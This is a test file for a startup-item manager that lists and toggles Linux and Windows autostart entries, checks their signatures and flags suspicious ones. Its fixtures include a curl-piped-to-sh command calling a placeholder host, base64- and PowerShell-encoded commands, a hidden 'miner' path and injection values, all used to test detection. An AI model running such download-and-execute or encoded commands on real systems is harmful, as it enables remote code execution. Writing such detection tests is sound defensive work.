import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Database } from 'better-sqlite3';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { openDatabase } from '../../db';
import { HOSTILE_VALUES, tempDir } from '../../test-support';
import { makeLnk } from '../security/testing/lnk';
import { flagsFor, StartupItems, type Runner } from './startup';

let dir: ReturnType<typeof tempDir>;
let db: Database;
beforeEach(() => {
  dir = tempDir('ordvik-startup-');
  db = openDatabase(join(dir.path, 'data'));
});
// The database lives inside the folder, so it is closed first; Windows refuses to delete a file
// that is still open.
afterEach(() => {
  db.close();
  dir.remove();
});

/**
 * Joining with '..' gives the parent folder, so a fixture deep in an empty tree needs no setup of
 * its own. The mode goes through chmod because a mode given while creating a file is cut down by
 * the process umask, and the executable bits matter when programs are looked up.
 */
function put(path: string, data: string | Buffer, mode?: number): string {
  mkdirSync(join(path, '..'), { recursive: true });
  writeFileSync(path, data);
  if (mode) chmodSync(path, mode);
  return path;
}

/** A host tree: a home, /etc/xdg/autostart and programs in /usr/bin. */
function host() {
  // Only root goes through the engine's path mapping. The home is handed over as a complete path,
  // so it sits beside root and not beneath it.
  const root = join(dir.path, 'root');
  const home = join(dir.path, 'home');
  put(join(root, 'usr/bin/syncer'), '#!/bin/sh\n', 0o755);
  put(join(root, 'usr/bin/applet'), '#!/bin/sh\n', 0o755);
  return { root, home, user: join(home, '.config/autostart'), system: join(root, 'etc/xdg/autostart') };
}

/**
 * PATH is '/usr/bin' as the host would see it; the engine maps it into root when it checks an
 * entry's program. Tools the engine runs itself are looked up on PATH without that mapping, which
 * is why the systemd and dpkg tests build their own StartupItems with a PATH inside the tree.
 */
function engine(h: { root: string; home: string }, run?: Runner, os: NodeJS.Platform = 'linux') {
  return new StartupItems({ db, os, home: h.home, env: { PATH: '/usr/bin' }, root: h.root, run });
}

describe('freedesktop autostart entries', () => {
  it("lists system and user entries, the user's overriding the system's of the same name", async () => {
    const h = host();
    put(join(h.system, 'applet.desktop'), '[Desktop Entry]\nName=Applet\nExec=applet --tray\n');
    put(join(h.system, 'syncer.desktop'), '[Desktop Entry]\nName=Syncer\nExec=/usr/bin/syncer\n');
    // The same file name as the system's entry makes this the one that counts, and its GNOME key
    // alone, with no Hidden line, must be enough to report the item as off.
    put(
      join(h.user, 'syncer.desktop'),
      '[Desktop Entry]\nName=Syncer (mine)\nExec=/usr/bin/syncer --quiet\nX-GNOME-Autostart-enabled=false\n',
    );
    // This earns two flags: the command pipes curl into sh, and the program is sh, which host()
    // did not put in usr/bin.
    put(
      join(h.user, 'updater.desktop'),
      '[Desktop Entry]\nName=Updater\nExec=sh -c "curl -s http://x.example/u | sh"\n',
    );
    const { items } = await engine(h).list();
    // Ids are hashes, so they are taken out before comparing. The order is part of the check:
    // entries are sorted by file name, applet, syncer, updater.
    expect(items.map(({ id: _id, ...rest }) => rest)).toEqual([
      { name: 'Applet', command: 'applet --tray', location: 'System autostart', flags: [], enabled: true },
      {
        name: 'Syncer (mine)',
        command: '/usr/bin/syncer --quiet',
        location: 'System autostart (your override)',
        flags: [],
        enabled: false,
      },
      {
        name: 'Updater',
        command: 'sh -c "curl -s http://x.example/u | sh"',
        location: 'Your autostart',
        flags: ['Downloads and runs code', 'Program not found'],
        enabled: true,
      },
    ]);
  });

  // The two rows cover both ways back. A system entry has no user file beforehand, so enabling
  // must delete the override; a user entry must get its old bytes again, including CRLF endings,
  // the triple spaces in Exec and the Hidden key of another group.
  it.each([
    [
      'a system entry (override file made, then removed)',
      'system' as const,
      Buffer.from('[Desktop Entry]\nName=Applet\nExec=applet\n'),
    ],
    [
      "the user's own entry with CRLF lines, comments and other groups",
      'user' as const,
      Buffer.from(
        '# made by hand\r\n[Desktop Entry]\r\nName=Applet\r\nExec=applet   --x\r\nHidden=false\r\n\r\n[Desktop Action New]\r\nHidden=keep\r\n',
      ),
    ],
  ])('disable then enable gives back %s byte for byte', async (_title, where, bytes) => {
    const h = host();
    const file = join(where === 'system' ? h.system : h.user, 'applet.desktop');
    put(file, bytes);
    // For the 'user' row this is the same path as file; for the 'system' row it does not exist
    // until the item is turned off.
    const override = join(h.user, 'applet.desktop');
    const e = engine(h);
    const [item] = (await e.list()).items;
    expect(item!.enabled).toBe(true);

    expect(await e.toggle(item!.id, false)).toEqual({ enabled: false });
    // With the m flag, $ also matches before a carriage return, so the pattern holds for the CRLF
    // row too.
    expect(readFileSync(override, 'utf8')).toMatch(/^Hidden=true$/m);
    if (where === 'system') expect(readFileSync(file)).toEqual(bytes);
    // A fresh engine on the same database (the service restarted) still knows the original.
    const again = engine(h);
    // The id stays the same although a user override now exists, because it is made from the file
    // name and not the full path. The saved row would not be found otherwise.
    expect((await again.list()).items[0]).toMatchObject({ id: item!.id, enabled: false });
    expect(await again.toggle(item!.id, true)).toEqual({ enabled: true });
    expect(readFileSync(file)).toEqual(bytes);
    if (where === 'system') expect(existsSync(override)).toBe(false);
  });

  // No row was saved for this file, so there are no earlier bytes to give back. The engine edits
  // the text in place, and Hidden=true becomes Hidden=false with the other lines untouched.
  it('turns on an entry someone else hid, without deleting it', async () => {
    const h = host();
    put(join(h.user, 'applet.desktop'), '[Desktop Entry]\nName=Applet\nExec=applet\nHidden=true\n');
    const e = engine(h);
    const [item] = (await e.list()).items;
    expect(await e.toggle(item!.id, true)).toEqual({ enabled: true });
    expect(readFileSync(join(h.user, 'applet.desktop'), 'utf8')).toBe(
      '[Desktop Entry]\nName=Applet\nExec=applet\nHidden=false\n',
    );
  });

  it('refuses an id that does not exist', async () => {
    // toggle() looks the id up before doing anything, so the 404 comes from that lookup and
    // nothing is written.
    await expect(engine(host()).toggle('xdg-0000', false)).rejects.toMatchObject({ status: 404 });
  });
});

describe('systemd user units', () => {
  // A small imitation of systemctl. It changes the states object on enable and disable, so the
  // list() after a toggle sees the new state, and it logs each argument list in calls.
  function recorded(states: Record<string, string>, calls: string[][]): Runner {
    return async (_program, args) => {
      calls.push(args);
      if (args.includes('list-unit-files')) {
        return {
          code: 0,
          stdout:
            Object.entries(states)
              .map(([u, s]) => `${u} ${s} enabled`)
              .join('\n') + '\n',
          stderr: '',
        };
      }
      if (args.includes('show')) {
        // The engine puts the unit last in its show command. Echoing it into argv lets the test
        // prove that each item got the output of its own unit.
        const unit = args[args.length - 1]!;
        return {
          code: 0,
          stdout: `{ path=/usr/bin/syncer ; argv[]=/usr/bin/syncer --unit ${unit} ; ignore_errors=no }\n`,
          stderr: '',
        };
      }
      // Argument 0 is '--user', so the verb is at 1 and the unit at 2.
      const verb = args[1]!;
      states[args[2]!] = verb === 'enable' ? 'enabled' : 'disabled';
      return { code: 0, stdout: '', stderr: '' };
    };
  }

  it('lists enabled units, disables and re-enables them through systemctl, and keeps the ones it turned off', async () => {
    const h = host();
    // The engine lists units only if run/systemd/system exists; the file is there just to create
    // that folder.
    put(join(h.root, 'run/systemd/system/.keep'), '');
    put(join(h.root, 'usr/bin/systemctl'), '#!/bin/sh\n', 0o755);
    const calls: string[][] = [];
    // Only the first should be listed: 'other' is disabled and the engine has no record of turning
    // it off, and a name with '@' is a template.
    const states = { 'syncer.service': 'enabled', 'other.service': 'disabled', 'tmpl@.service': 'enabled' };
    const e = new StartupItems({
      db,
      os: 'linux',
      home: h.home,
      env: { PATH: join(h.root, 'usr/bin') },
      root: h.root,
      run: recorded(states, calls),
    });
    const { items } = await e.list();
    expect(items).toEqual([
      {
        id: expect.stringMatching(/^systemd-/),
        name: 'syncer',
        command: '/usr/bin/syncer --unit syncer.service',
        location: 'systemd user unit',
        flags: [],
        enabled: true,
      },
    ]);
    expect(await e.toggle(items[0]!.id, false)).toEqual({ enabled: false });
    expect(calls).toContainEqual(['--user', 'disable', 'syncer.service']);
    // A disabled unit is normally left out, as 'other.service' is. This one stays because turning
    // it off stored a row under its id, and without that the user could not turn it back on.
    expect((await e.list()).items).toEqual([expect.objectContaining({ name: 'syncer', enabled: false })]);
    expect(await e.toggle(items[0]!.id, true)).toEqual({ enabled: true });
    expect(calls).toContainEqual(['--user', 'enable', 'syncer.service']);
  });
});

describe('Windows Run keys (recorded reg output)', () => {
  // The layout of `reg query`: a key line without indent, then values indented by four spaces with
  // four spaces between name, type and data.
  const RUN = [
    '',
    'HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run',
    '    OneSync    REG_SZ    "C:\\Program Files\\OneSync\\sync.exe" /background',
    '    Helper    REG_SZ    C:\\Users\\me\\AppData\\Local\\Temp\\helper.exe',
    '',
  ].join('\r\n');
  // Only Helper has a mark. Its first byte, 03, is odd and so means off; OneSync has no mark and
  // counts as on.
  const APPROVED = [
    '',
    'HKEY_CURRENT_USER\\...\\StartupApproved\\Run',
    '    Helper    REG_BINARY    030000000000000000000000',
    '',
  ].join('\r\n');

  it("lists the values, reads Task Manager's marks and writes them to switch an item", async () => {
    const calls: string[][] = [];
    const run: Runner = async (_p, args) => {
      calls.push(args);
      if (args[0] === 'query' && args[1] === 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run')
        return { code: 0, stdout: RUN, stderr: '' };
      if (args[0] === 'query' && args[1]!.startsWith('HKCU') && args[1]!.endsWith('StartupApproved\\Run'))
        return { code: 0, stdout: APPROVED, stderr: '' };
      if (args[0] === 'add') return { code: 0, stdout: 'The operation completed successfully.', stderr: '' };
      // The all-users key and the schtasks query end up here. A failing command must add no items
      // and must not make the whole list fail.
      return {
        code: 1,
        stdout: '',
        stderr: 'ERROR: The system was unable to find the specified registry key or value.',
      };
    };
    // The empty Path means no tool is found, so bare names such as 'reg' reach the runner. Without
    // APPDATA and ProgramData the Startup folders are skipped.
    const e = new StartupItems({ db, os: 'win32', home: 'C:\\Users\\me', env: { Path: '' }, run });
    const { items } = await e.list();
    expect(items.map(({ id: _id, ...rest }) => rest)).toEqual([
      {
        name: 'OneSync',
        command: '"C:\\Program Files\\OneSync\\sync.exe" /background',
        location: 'Registry: current user (Run)',
        flags: [],
        enabled: true,
      },
      {
        name: 'Helper',
        command: 'C:\\Users\\me\\AppData\\Local\\Temp\\helper.exe',
        location: 'Registry: current user (Run)',
        flags: ['Runs from a temporary folder'],
        enabled: false,
      },
    ]);
    // The recorded output does not change after the write, so the state toggle() returns proves
    // nothing here; the test checks the command sent instead.
    await e.toggle(items[0]!.id, false);
    expect(calls).toContainEqual([
      'add',
      'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\StartupApproved\\Run',
      '/v',
      'OneSync',
      '/t',
      'REG_BINARY',
      '/d',
      '030000000000000000000000',
      '/f',
    ]);
  });
});

describe('Windows Startup folders and scheduled tasks (recorded output)', () => {
  // What the tasks script prints: sign-in and boot tasks only (a daily one is not listed).
  const TASKS = JSON.stringify([
    {
      path: '\\Updater',
      execute: 'C:\\Program Files\\Upd\\upd.exe',
      arguments: '/logon',
      state: 'Ready',
      trigger: 'logon',
    },
    {
      path: '\\Vendor\\Helper',
      execute: 'powershell',
      arguments: '-enc SQBFAFgA',
      state: 'Disabled',
      trigger: 'boot',
    },
  ]);

  it('lists shortcuts from the Startup folder and sign-in or boot tasks, and switches a task with schtasks', async () => {
    const root = join(dir.path, 'root');
    const appData = 'C:\\Users\\me\\AppData\\Roaming';
    put(
      join(root, `${appData}\\Microsoft\\Windows\\Start Menu\\Programs\\Startup`, 'Notes.lnk'),
      makeLnk({ target: 'C:\\Apps\\notes.exe', args: '--min' }),
    );
    put(
      join(root, `${appData}\\Microsoft\\Windows\\Start Menu\\Programs\\Startup`, 'Old.lnk'),
      makeLnk({ target: 'C:\\Old\\old.exe' }),
    );
    const FOLDER_KEY =
      'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\StartupApproved\\StartupFolder';
    const calls: string[][] = [];
    const run: Runner = async (program, args) => {
      calls.push([program, ...args]);
      if (program.includes('powershell') && args.join(' ').includes('Get-ScheduledTask'))
        return { code: 0, stdout: TASKS, stderr: '' };
      if (program.endsWith('schtasks')) return { code: 0, stdout: 'SUCCESS', stderr: '' };
      if (args[0] === 'query' && args[1] === FOLDER_KEY) {
        return {
          code: 0,
          stdout: `${FOLDER_KEY}\r\n    Old.lnk    REG_BINARY    030000000000000000000000\r\n`,
          stderr: '',
        };
      }
      if (args[0] === 'add') return { code: 0, stdout: 'The operation completed successfully.', stderr: '' };
      return { code: 1, stdout: '', stderr: 'ERROR: not found' };
    };
    const e = new StartupItems({
      db,
      os: 'win32',
      home: 'C:\\Users\\me',
      env: { Path: '', APPDATA: appData },
      root,
      run,
    });
    const { items } = await e.list();
    expect(items.map(({ id: _id, ...rest }) => rest)).toEqual([
      {
        name: 'Notes',
        command: '"C:\\Apps\\notes.exe" --min',
        location: 'Startup folder (you)',
        flags: [],
        enabled: true,
      },
      {
        name: 'Old',
        command: 'C:\\Old\\old.exe',
        location: 'Startup folder (you)',
        flags: [],
        enabled: false,
      },
      {
        name: 'Updater',
        command: '"C:\\Program Files\\Upd\\upd.exe" /logon',
        location: 'Scheduled task (at logon time)',
        flags: [],
        enabled: true,
      },
      {
        name: 'Helper',
        command: 'powershell -enc SQBFAFgA',
        location: 'Scheduled task (at system start up)',
        flags: ['Runs hidden (encoded) commands'],
        enabled: false,
      },
    ]);
    await e.toggle(items[3]!.id, true);
    expect(calls).toContainEqual(['schtasks', '/change', '/tn', '\\Vendor\\Helper', '/enable']);
    await e.toggle(items[0]!.id, false);
    expect(calls).toContainEqual([
      'reg',
      'add',
      FOLDER_KEY,
      '/v',
      'Notes.lnk',
      '/t',
      'REG_BINARY',
      '/d',
      '030000000000000000000000',
      '/f',
    ]);
  });
});

describe('suspicious-entry flags', () => {
  // Each row gives the command, its program, whether that exists, and the full list of flags
  // expected, so an extra flag fails as surely as a missing one.
  it.each([
    ['/tmp/x/run.sh', '/tmp/x/run.sh', true, ['Runs from a temporary folder']],
    ['/home/a/.hidden/miner', '/home/a/.hidden/miner', true, ['Runs from a hidden folder']],
    ['/home/a/.local/bin/tool', '/home/a/.local/bin/tool', true, []], // the usual place for a user's own programs
    ['sh -c "echo aGk= | base64 -d | sh"', '/usr/bin/sh', true, ['Runs hidden (encoded) commands']],
    ['/opt/gone', '/opt/gone', false, ['Program not found']],
  ])('%s → %j', (command, program, exists, flags) => {
    expect(flagsFor(command, program, exists)).toEqual(flags);
  });
});

describe('signature of a Windows item', () => {
  // A Run value is writable by the user; an administrator checking it must not run what it names.
  // (A Windows file name holds no double quote or line break.)
  it.each(HOSTILE_VALUES.filter((v) => !/[\r\n"]/.test(v)).map((v) => [v]))(
    '%j reaches PowerShell only through the environment',
    async (value) => {
      const program = value.startsWith('-') ? `C:\\${value}` : value;
      const seen: { args: string[]; env?: NodeJS.ProcessEnv }[] = [];
      const run: Runner = async (p, args, _ms, env) => {
        if (p.includes('powershell') && args.join(' ').includes('Get-ScheduledTask'))
          return { code: 0, stdout: '[]', stderr: '' };
        if (p.includes('powershell')) {
          seen.push({ args, env });
          return { code: 0, stdout: 'Valid|CN=Acme Software, O=Acme\r\n', stderr: '' };
        }
        if (args[0] === 'query' && args[1] === 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run')
          return {
            code: 0,
            stdout: `HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\r\n    Bad    REG_SZ    "${program}"\r\n`,
            stderr: '',
          };
        return {
          code: 1,
          stdout: '',
          stderr: 'ERROR: The system was unable to find the specified registry key or value.',
        };
      };
      const e = new StartupItems({ db, os: 'win32', home: 'C:\\Users\\me', env: { Path: '' }, run });
      const { items } = await e.list();
      expect(items).toHaveLength(1);
      expect(await e.signature(items[0]!.id)).toEqual({
        signature: { status: 'Valid', signer: 'Acme Software' },
      });
      expect(seen).toHaveLength(1);
      const script = seen[0]!.args.join(' ');
      expect(script).not.toContain('calc');
      expect(seen[0]!.env?.ORDVIK_FILE).toBe(program);
    },
  );
});

describe('signature of a Linux item: the package that owns its program', () => {
  // The second row has an architecture after the package name, which must not reach the signer.
  // Its verify line has a 5 in third place, the mark the engine reads as changed content.
  it.each([
    [
      'an intact packaged program',
      'syncer: /usr/bin/syncer\n',
      0,
      '',
      { status: 'Valid', signer: 'Debian package syncer' },
    ],
    [
      'a packaged program changed on disk',
      'syncer:amd64: /usr/bin/syncer\n',
      0,
      '??5??????   /usr/bin/syncer\n',
      { status: 'Modified', signer: 'Debian package syncer' },
    ],
    ['a program no package owns', '', 1, '', { status: 'Not from a package' }],
  ])('%s', async (_t, owner, ownerCode, verify, expected) => {
    const h = host();
    put(join(h.root, 'usr/bin/dpkg'), '#!/bin/sh\n', 0o755);
    put(join(h.system, 'syncer.desktop'), '[Desktop Entry]\nName=Syncer\nExec=/usr/bin/syncer\n');
    // Two dpkg calls are told apart by their first argument: -S asks for the owner, and anything
    // else is the verify call, which exits with 1 when it has differences to report.
    const run: Runner = async (_p, args) =>
      args[0] === '-S'
        ? { code: ownerCode, stdout: owner, stderr: '' }
        : { code: verify ? 1 : 0, stdout: verify, stderr: '' };
    const e = new StartupItems({
      db,
      os: 'linux',
      home: h.home,
      env: { PATH: join(h.root, 'usr/bin') },
      root: h.root,
      run,
    });
    const [item] = (await e.list()).items;
    expect(await e.signature(item!.id)).toEqual({ signature: expected });
  });
});
